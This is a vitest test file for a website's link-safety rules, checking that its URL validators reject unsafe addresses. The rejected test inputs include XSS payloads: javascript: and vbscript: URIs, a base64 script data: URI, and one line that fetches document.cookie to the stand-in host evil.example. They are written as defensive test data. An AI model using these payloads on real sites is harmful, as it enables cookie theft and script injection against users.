import { describe, expect, it } from 'vitest';
import { httpsAddressPattern, httpsUrlOrNull, isSitePath } from './link-rules';
import { isSiteLink } from './site-content-schema';

// every check a published link passes through: a download or reference address, and a website link
const httpsChecks: [string, (value: string) => boolean][] = [
  ['the https pattern', (value) => httpsAddressPattern.test(value)],
  ['httpsUrlOrNull', (value) => httpsUrlOrNull(value) === value],
  ['a website link', isSiteLink],
];

// addresses that only end in an https address or a site path: a browser follows what they start with
const endsInSafeAddress = [
  'javascript:alert(document.cookie)//https://x',
  'javascript:fetch(`//evil.example/${document.cookie}`)//https://orvanta.pl/',
  'vbscript:msgbox(1)//https://x',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==#https://x',
  'http://evil.example/?next=https://orvanta.pl',
  '//evil.example/https://orvanta.pl',
  ' https://x',
  'xhttps://x',
];

describe('link safety', () => {
  describe.each(httpsChecks)('%s', (_name, accepts) => {
    it.each(endsInSafeAddress)('refuses %j', (address) => {
      expect(accepts(address)).toBe(false);
    });

    it.each(['https://x', 'https://orvanta.pl/pobierz?wersja=2#android'])('accepts %j', (address) => {
      expect(accepts(address)).toBe(true);
    });
  });

  it.each([
    'javascript:alert(document.cookie)/kontakt',
    'https://evil.example/kontakt',
    'kontakt/cennik',
    '/kontakt\n<script>',
    '/kontakt?',
  ])('refuses %j as a site path', (address) => {
    expect(isSitePath(address)).toBe(false);
  });
});
